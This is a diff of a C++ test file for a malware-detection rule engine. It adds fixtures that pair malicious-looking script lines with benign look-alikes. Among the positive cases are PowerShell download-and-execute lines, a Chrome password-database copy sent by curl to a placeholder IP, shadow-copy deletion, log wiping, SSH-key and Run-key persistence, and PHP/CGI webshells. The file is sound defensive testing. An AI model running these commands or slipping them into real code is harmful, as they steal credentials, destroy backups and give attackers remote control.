@@ -253,6 +253,17 @@ TEST(BuiltinRuleFixtures, PartOfATraitDoesNotFire) {
   EXPECT_FALSE(fires(e, "SVHE-ELF-NO-SECTIONS", elf.substr(0, sectionTable), "/work/in/a"));
 }
 
+// An input and whether the rule must fire on it.
+struct formCase {
+  std::string rule, text, path;
+  bool fires;
+};
+
+void expectEachCase(const Engine& e, const std::vector<formCase>& cases) {
+  for (const formCase& c : cases)
+    EXPECT_EQ(fires(e, c.rule, c.text, c.path), c.fires) << c.rule << " on " << c.path << ": " << c.text;
+}
+
 // PowerShell's -EncodedCommand form of a command: Base64 of its UTF-16LE text.
 std::string encodedPowerShell(std::string_view command) {
   std::string wide;
@@ -384,10 +395,6 @@ TEST(BuiltinRuleFixtures, VariantOfATraitFires) {
 // ransom notes in other languages.
 TEST(BuiltinRuleFixtures, TraitInATextFormFires) {
   Engine e = *NewRulesOnly();
-  struct textForm {
-    std::string rule, text, path;
-    bool fires;
-  };
   const std::string regFile = "Windows Registry Editor Version 5.00\n\n";
   const std::string runKey = regFile + "[HKEY_CURRENT_USER\\Software\\Microsoft\\Windows\\CurrentVersion\\Run]\n";
   const std::string logging =
@@ -400,7 +407,7 @@ TEST(BuiltinRuleFixtures, TraitInATextFormFires) {
   const std::string stealer =
       "do shell script \"ditto -c -k ~/Library/Application\\\\ Support/Google/Chrome/Default/Login\\\\ Data "
       "/tmp/l.zip\"\ndo shell script \"curl -s -F f=@/tmp/l.zip http://192.0.2.7/u\"\n";
-  const std::vector<textForm> forms = {
+  const std::vector<formCase> forms = {
       {"SVHE-SCRIPT-DOWNLOAD", runKey + "\"upd\"=\"powershell -w hidden -c iex(iwr http://192.0.2.7/a)\"\n",
        "/work/in/a.reg", true},
       {"SVHE-SCRIPT-DOWNLOAD", "$s = irm https://get.example.com/setup.ps1\niex $s\n", "/work/in/a.ps1", true},
@@ -497,8 +504,205 @@ TEST(BuiltinRuleFixtures, TraitInATextFormFires) {
       {"SVHE-STR-RANSOM-NOTE", "Guarde todos sus archivos en la carpeta compartida antes del viernes.\n",
        "/work/in/aviso.txt", false},
   };
-  for (const textForm& f : forms)
-    EXPECT_EQ(fires(e, f.rule, f.text, f.path), f.fires) << f.rule << " on " << f.path << ": " << f.text;
+  expectEachCase(e, forms);
+}
+
+// The other spellings of a trait a rule names, each beside an honest file of the
+// same form: PowerShell's other abbreviations of its switches, certutil and
+// bitsadmin with their options in another order or their .exe name, shadow
+// copies removed through CIM, an Internet password read from the keychain, the
+// recursive quarantine removal and the newer name of the Gatekeeper switch, a
+// JavaScript or continued AppleScript password dialog, an upload of a file with
+// curl -d @, logs cleared by the long name and history sent to /dev/null,
+// mshta running inline script, start-up keys written from Python or under the
+// Run key of policies, grep's options in another order and PowerShell's
+// Select-String, trust enumeration, rclone move and DNS lookups through
+// nslookup, a type name rebuilt inside GetType, rc.local under rc.d, keys
+// installed by tee, cp or a program, kernel extensions loaded by kmutil,
+// accounts made by net user and New-LocalUser, PHP running a request through
+// exec or a fetched file through eval, an assembly loaded through the
+// application domain, and CGI scripts in Perl, Python, Ruby and shell that run
+// a command decoded from the request.
+TEST(BuiltinRuleFixtures, PlainVariantOfANamedTraitFires) {
+  Engine e = *NewRulesOnly();
+  const std::string stealerCopy =
+      "#!/bin/sh\ncp ~/Library/Application\\ Support/Google/Chrome/Default/Login\\ Data /tmp/l\n";
+  const std::string agentCopy = "#!/bin/sh\ncp x ~/Library/LaunchAgents/com.x.plist\n";
+  const std::string aes =
+      "$a = [Security.Cryptography.Aes]::Create()\n$p = $a.CreateDecryptor($k, $iv).TransformFinalBlock($b, 0, "
+      "$b.Length)\n";
+  const std::string perlCgi = "#!/usr/bin/perl\nuse CGI;\nuse MIME::Base64;\nmy $q = CGI->new;\n";
+  const std::string pyCgi = "#!/usr/bin/python3\nimport cgi, os, base64\nf = cgi.FieldStorage()\n";
+  const std::string shCgi = "#!/bin/sh\necho 'Content-Type: text/plain'\necho\n";
+  const std::vector<formCase> cases = {
+      {"SVHE-SCRIPT-PS-ENCODED", "@echo off\npowershell -ec " + encodedPowerShell("Start-Process calc") + "\n",
+       "/work/in/a.bat", true},
+      {"SVHE-SCRIPT-PS-ENCODED", "@echo off\npowershell -Encoded " + encodedPowerShell("Start-Process calc") + "\n",
+       "/work/in/a.bat", true},
+      {"SVHE-SCRIPT-PS-ENCODED", "@echo off\npowershell -ExecutionPolicy RemoteSigned -File C:\\Tools\\report.ps1\n",
+       "/work/in/a.bat", false},
+      {"SVHE-SCRIPT-WSH-HIDDEN-POWERSHELL",
+       "Set s = CreateObject(\"WScript.Shell\")\ns.Run \"powershell -win hidden -c Get-Date\", 0\n", "/work/in/a.vbs",
+       true},
+      {"SVHE-SCRIPT-WSH-HIDDEN-POWERSHELL",
+       "Set s = CreateObject(\"WScript.Shell\")\ns.Run \"powershell -ep bypass -file C:\\u.ps1\", 0\n",
+       "/work/in/a.vbs", true},
+      {"SVHE-SCRIPT-WSH-HIDDEN-POWERSHELL",
+       "Set s = CreateObject(\"WScript.Shell\")\ns.Run \"powershell -File C:\\Tools\\report.ps1\", 1\n",
+       "/work/in/a.vbs", false},
+      {"SVHE-SCRIPT-DOWNLOAD", "@echo off\ncmd /c certutil -f -split -urlcache http://192.0.2.7/a.exe %TEMP%\\a.exe\n",
+       "/work/in/a.bat", true},
+      {"SVHE-SCRIPT-DOWNLOAD", "@echo off\ncmd /c bitsadmin.exe /transfer j http://192.0.2.7/a.exe %TEMP%\\a.exe\n",
+       "/work/in/a.bat", true},
+      {"SVHE-SCRIPT-DOWNLOAD", "@echo off\ncmd /c certutil -hashfile setup.exe SHA256\n", "/work/in/a.bat", false},
+      {"SVHE-SCRIPT-BACKUP-DESTRUCTION", "Get-CimInstance Win32_ShadowCopy | Remove-CimInstance\n", "/work/in/a.ps1",
+       true},
+      {"SVHE-SCRIPT-BACKUP-DESTRUCTION", "@echo off\nwbadmin.exe delete catalog -quiet\n", "/work/in/a.bat", true},
+      {"SVHE-SCRIPT-BACKUP-DESTRUCTION", "Get-CimInstance Win32_ShadowCopy | Select-Object ID, InstallDate\n",
+       "/work/in/a.ps1", false},
+      {"SVHE-SCRIPT-BACKUP-DESTRUCTION", "@echo off\nwbadmin.exe get versions\n", "/work/in/a.bat", false},
+      {"SVHE-SCRIPT-CREDENTIAL", "#!/bin/sh\nsecurity find-internet-password -s github.com -w\n", "/work/in/a.sh",
+       true},
+      {"SVHE-SCRIPT-CREDENTIAL", "#!/bin/sh\nsecurity find-certificate -a -p > certs.pem\n", "/work/in/a.sh", false},
+      {"SVHE-SCRIPT-MACOS-PERSISTENCE", agentCopy + "xattr -dr com.apple.quarantine /tmp/x\n", "/work/in/a.sh", true},
+      {"SVHE-SCRIPT-MACOS-PERSISTENCE", agentCopy + "xattr -r -d com.apple.quarantine /tmp/x\n", "/work/in/a.sh", true},
+      {"SVHE-SCRIPT-MACOS-PERSISTENCE", agentCopy + "spctl --global-disable\n", "/work/in/a.sh", true},
+      {"SVHE-SCRIPT-MACOS-PERSISTENCE", agentCopy + "xattr -p com.apple.quarantine /tmp/x\n", "/work/in/a.sh", false},
+      {"SVHE-SCRIPT-DEFENSE-TAMPER", "#!/bin/sh\nspctl --global-disable\n", "/work/in/a.sh", true},
+      {"SVHE-SCRIPT-DEFENSE-TAMPER", "#!/bin/sh\nspctl --status\n", "/work/in/a.sh", false},
+      {"SVHE-SCRIPT-PASSWORD-THEFT",
+       "var app = Application.currentApplication();\napp.includeStandardAdditions = true;\nvar r = app.displayDialog("
+       "\"macOS needs your password\", {defaultAnswer: \"\", hiddenAnswer: true});\n",
+       "/work/in/a.js", true},
+      {"SVHE-SCRIPT-PASSWORD-THEFT",
+       "set p to text returned of (display dialog \"macOS needs your password\" default answer \"\" \u00AC\n"
+       "\twith hidden answer)\n",
+       "/work/in/update.applescript", true},
+      {"SVHE-SCRIPT-PASSWORD-THEFT",
+       "var app = Application.currentApplication();\napp.includeStandardAdditions = true;\nvar r = app.displayDialog("
+       "\"Name of the new folder\", {defaultAnswer: \"Untitled\"});\n",
+       "/work/in/a.js", false},
+      {"SVHE-SCRIPT-PASSWORD-THEFT",
+       "set n to text returned of (display dialog \"Name of the new folder\" default answer \"Untitled\" \u00AC\n"
+       "\tbuttons {\"OK\"})\n",
+       "/work/in/folder.applescript", false},
+      {"SVHE-SCRIPT-INFOSTEALER", stealerCopy + "curl -d @/tmp/l http://192.0.2.7/u\n", "/work/in/a.sh", true},
+      {"SVHE-SCRIPT-INFOSTEALER", stealerCopy + "curl -d 'status=copied' https://backup.example.com/log\n",
+       "/work/in/a.sh", false},
+      {"SVHE-SCRIPT-LOG-TAMPER", "@echo off\nwevtutil clear-log Security\n", "/work/in/a.bat", true},
+      {"SVHE-SCRIPT-LOG-TAMPER", "#!/bin/sh\nexport HISTFILE=/dev/null\n", "/work/in/a.sh", true},
+      {"SVHE-SCRIPT-LOG-TAMPER", "#!/bin/sh\nexport HISTSIZE=0\n", "/work/in/a.sh", true},
+      {"SVHE-SCRIPT-LOG-TAMPER", "#!/bin/sh\nln -sf /dev/null ~/.bash_history\n", "/work/in/a.sh", true},
+      {"SVHE-SCRIPT-LOG-TAMPER", "#!/bin/sh\ntruncate -s 0 ~/.zsh_history\n", "/work/in/a.sh", true},
+      {"SVHE-SCRIPT-LOG-TAMPER", "#!/bin/sh\nsudo log erase --all\n", "/work/in/a.sh", true},
+      {"SVHE-SCRIPT-LOG-TAMPER", "@echo off\nwevtutil qe System /c:5 /f:text\n", "/work/in/a.bat", false},
+      {"SVHE-SCRIPT-LOG-TAMPER", "#!/bin/sh\nexport HISTSIZE=10000\ncp ~/.bash_history ~/backup/\nlog show --last 1h\n",
+       "/work/in/a.sh", false},
+      {"SVHE-SCRIPT-LOLBIN",
+       "@echo off\nmshta vbscript:Execute(\"CreateObject(\"\"WScript.Shell\"\").Run \"\"calc\"\":close\")\n",
+       "/work/in/a.bat", true},
+      {"SVHE-SCRIPT-LOLBIN", "@echo off\nmshta.exe \"C:\\Tools\\inventory.hta\"\n", "/work/in/a.bat", false},
+      {"SVHE-SCRIPT-AUTORUN",
+       "import winreg\nk = winreg.OpenKey(winreg.HKEY_CURRENT_USER, "
+       "r\"Software\\Microsoft\\Windows\\CurrentVersion\\Run\", "
+       "0, winreg.KEY_SET_VALUE)\nwinreg.SetValueEx(k, \"upd\", 0, winreg.REG_SZ, r\"C:\\Users\\Public\\u.exe\")\n",
+       "/work/in/a.py", true},
+      {"SVHE-SCRIPT-AUTORUN",
+       "@echo off\nreg add HKLM\\Software\\Microsoft\\Windows\\CurrentVersion\\Policies\\Explorer\\Run /v upd /d "
+       "C:\\u.exe /f\n",
+       "/work/in/a.bat", true},
+      {"SVHE-SCRIPT-AUTORUN",
+       "@echo off\nreg add HKLM\\Software\\Microsoft\\Windows\\CurrentVersion\\RunOnceEx\\0001 /v upd /d C:\\u.exe "
+       "/f\n",
+       "/work/in/a.bat", true},
+      {"SVHE-SCRIPT-AUTORUN",
+       "import winreg\nk = winreg.OpenKey(winreg.HKEY_CURRENT_USER, "
+       "r\"Software\\Microsoft\\Windows\\CurrentVersion\\Run\")\n"
+       "print(winreg.QueryValueEx(k, \"OneDrive\"))\n",
+       "/work/in/a.py", false},
+      {"SVHE-SCRIPT-AUTORUN",
+       "@echo off\nreg add HKCU\\Software\\Microsoft\\Windows\\CurrentVersion\\Policies\\Explorer /v "
+       "NoDriveTypeAutoRun /t "
+       "REG_DWORD /d 255 /f\n",
+       "/work/in/a.bat", false},
+      {"SVHE-SCRIPT-CREDENTIAL-SEARCH", "#!/bin/sh\ngrep -i -r password /home\n", "/work/in/a.sh", true},
+      {"SVHE-SCRIPT-CREDENTIAL-SEARCH",
+       "Get-ChildItem C:\\ -Recurse -Include *.config | Select-String -Pattern password\n", "/work/in/a.ps1", true},
+      {"SVHE-SCRIPT-CREDENTIAL-SEARCH", "#!/bin/sh\ngrep -i -r TODO src/\n", "/work/in/a.sh", false},
+      {"SVHE-SCRIPT-CREDENTIAL-SEARCH", "Select-String -Path app.log -Pattern error\n", "/work/in/a.ps1", false},
+      {"SVHE-SCRIPT-DOMAIN-RECON", "@echo off\nnltest /domain_trusts /all_trusts\n", "/work/in/a.bat", true},
+      {"SVHE-SCRIPT-DOMAIN-RECON", "@echo off\nnet.exe group \"Domain Admins\" /domain\n", "/work/in/a.bat", true},
+      {"SVHE-SCRIPT-DOMAIN-RECON", "@echo off\nnltest /sc_query:corp.example.com\nnet.exe localgroup Administrators\n",
+       "/work/in/a.bat", false},
+      {"SVHE-SCRIPT-EXFIL-TOOL", "#!/bin/sh\nrclone move /data remote:bucket\n", "/work/in/a.sh", true},
+      {"SVHE-SCRIPT-EXFIL-TOOL", "#!/bin/sh\nnslookup $(base64 -w0 /etc/hostname).x.example.com\n", "/work/in/a.sh",
+       true},
+      {"SVHE-SCRIPT-EXFIL-TOOL", "#!/bin/sh\nrclone lsd remote:\nnslookup example.com\n", "/work/in/a.sh", false},
+      {"SVHE-SCRIPT-PS-FORMAT-OBFUSCATION", "$t = [Ref].Assembly.GetType((\"{1}{0}\" -f 'Utils','System.Net.'))\n",
+       "/work/in/a.ps1", true},
+      {"SVHE-SCRIPT-PS-FORMAT-OBFUSCATION", "\"{0} files copied\" -f $n\n$t.GetType().Name\n", "/work/in/a.ps1", false},
+      {"SVHE-SCRIPT-UNIX-PERSISTENCE", "#!/bin/sh\necho '/tmp/.x &' >> /etc/rc.d/rc.local\n", "/work/in/a.sh", true},
+      {"SVHE-SCRIPT-UNIX-PERSISTENCE", "#!/bin/sh\necho 'ssh-ed25519 AAAA' | tee -a ~/.ssh/authorized_keys\n",
+       "/work/in/a.sh", true},
+      {"SVHE-SCRIPT-UNIX-PERSISTENCE", "#!/bin/sh\ninstall -m 600 /tmp/k.pub ~/.ssh/authorized_keys\n", "/work/in/a.sh",
+       true},
+      {"SVHE-SCRIPT-UNIX-PERSISTENCE",
+       "import os\nwith open(os.path.expanduser('~/.ssh/authorized_keys'), 'a') as f:\n    f.write(KEY)\n",
+       "/work/in/a.py", true},
+      {"SVHE-SCRIPT-UNIX-PERSISTENCE", "#!/bin/sh\nkmutil load -p /Library/Extensions/x.kext\n", "/work/in/a.sh", true},
+      {"SVHE-SCRIPT-UNIX-PERSISTENCE",
+       "#!/bin/sh\nls /etc/rc.d/init.d/\nssh-keygen -lf ~/.ssh/authorized_keys\ncp ~/.ssh/authorized_keys "
+       "/backup/keys.bak\nkmutil showloaded\n",
+       "/work/in/a.sh", false},
+      {"SVHE-SCRIPT-UNIX-PERSISTENCE",
+       "import os\nwith open(os.path.expanduser('~/.ssh/authorized_keys'), 'r') as f:\n    print(len(f.readlines()))\n",
+       "/work/in/a.py", false},
+      {"SVHE-SCRIPT-ACCOUNT-CREATE", "@echo off\nnet user helpdesk P@ssw0rd1 /add\n", "/work/in/a.bat", true},
+      {"SVHE-SCRIPT-ACCOUNT-CREATE", "New-LocalUser -Name helper -Password $pw\n", "/work/in/a.ps1", true},
+      {"SVHE-SCRIPT-ACCOUNT-CREATE", "#!/bin/sh\nuseradd -m --password $(openssl passwd x) helper\n", "/work/in/a.sh",
+       true},
+      {"SVHE-SCRIPT-ACCOUNT-CREATE", "@echo off\nnet user helpdesk /delete\nnet user %USERNAME% /domain\n",
+       "/work/in/a.bat", false},
+      {"SVHE-SCRIPT-ACCOUNT-CREATE", "New-LocalUser -Name kiosk -NoPassword\n", "/work/in/a.ps1", false},
+      {"SVHE-SCRIPT-ACCOUNT-CREATE", "#!/bin/sh\nuseradd --system --no-create-home svc\n", "/work/in/a.sh", false},
+      {"SVHE-SCRIPT-PHP-INPUT-EXEC", "<?php exec($_GET['cmd'], $o); echo implode(\"\\n\", $o); ?>\n", "/work/in/a.php",
+       true},
+      {"SVHE-SCRIPT-PHP-INPUT-EXEC", "<?php exec('uptime', $o); echo htmlspecialchars($_GET['q']); ?>\n",
+       "/work/in/a.php", false},
+      {"SVHE-SCRIPT-PHP-REMOTE-EVAL", "<?php eval(file_get_contents('http://198.51.100.3/p.txt')); ?>\n",
+       "/work/in/a.php", true},
+      {"SVHE-SCRIPT-PHP-REMOTE-EVAL", "<?php eval(\"?>\" . file_get_contents(\"https://cdn.example.org/p.txt\")); ?>\n",
+       "/work/in/a.php", true},
+      {"SVHE-SCRIPT-PHP-REMOTE-EVAL",
+       "<?php $cfg = json_decode(file_get_contents('https://api.example.com/v1/cfg'), true); ?>\n", "/work/in/a.php",
+       false},
+      {"SVHE-SCRIPT-PS-AES-LOADER", aes + "[AppDomain]::CurrentDomain.Load($p)\n", "/work/in/a.ps1", true},
+      {"SVHE-SCRIPT-PS-AES-LOADER", aes + "[IO.File]::WriteAllBytes('settings.json', $p)\n", "/work/in/a.ps1", false},
+      {"SVHE-SCRIPT-CGI-WEBSHELL", perlCgi + "system(decode_base64($q->param('c')));\n", "/work/in/a.cgi", true},
+      {"SVHE-SCRIPT-CGI-WEBSHELL", perlCgi + "eval(MIME::Base64::decode_base64($q->param('c')));\n", "/work/in/a.cgi",
+       true},
+      {"SVHE-SCRIPT-CGI-WEBSHELL",
+       perlCgi + "open(my $f, '>', '/tmp/a.png');\nprint $f decode_base64($q->param('img'));\n", "/work/in/a.cgi",
+       false},
+      {"SVHE-SCRIPT-CGI-WEBSHELL", pyCgi + "os.system(base64.urlsafe_b64decode(f.getvalue('c')))\n", "/work/in/a.py",
+       true},
+      {"SVHE-SCRIPT-CGI-WEBSHELL",
+       "import os, subprocess, base64\nq = os.getenv('QUERY_STRING')\nsubprocess.call(base64.b64decode(q), "
+       "shell=True)\n",
+       "/work/in/a.py", true},
+      {"SVHE-SCRIPT-CGI-WEBSHELL",
+       pyCgi + "open('/tmp/a.png', 'wb').write(base64.urlsafe_b64decode(f.getvalue('img')))\n", "/work/in/a.py", false},
+      {"SVHE-SCRIPT-CGI-WEBSHELL",
+       "#!/usr/bin/env ruby\nrequire 'base64'\nsystem(Base64.decode64(ENV['QUERY_STRING']))\n", "/work/in/a.rb", true},
+      {"SVHE-SCRIPT-CGI-WEBSHELL",
+       "#!/usr/bin/env ruby\nrequire 'base64'\nputs Base64.decode64(ENV['QUERY_STRING']).length\n", "/work/in/a.rb",
+       false},
+      {"SVHE-SCRIPT-CGI-WEBSHELL", shCgi + "echo \"$QUERY_STRING\" | base64 -d | sh\n", "/work/in/a.cgi", true},
+      {"SVHE-SCRIPT-CGI-WEBSHELL", shCgi + "eval \"$(echo \"$QUERY_STRING\" | base64 -D)\"\n", "/work/in/a.cgi", true},
+      {"SVHE-SCRIPT-CGI-WEBSHELL", shCgi + "echo \"$QUERY_STRING\" | base64 -d > /tmp/upload.png\n", "/work/in/a.cgi",
+       false},
+  };
+  expectEachCase(e, cases);
 }
 
 TEST(BuiltinRuleFixtures, BatchLoaderSizeBoundary) {
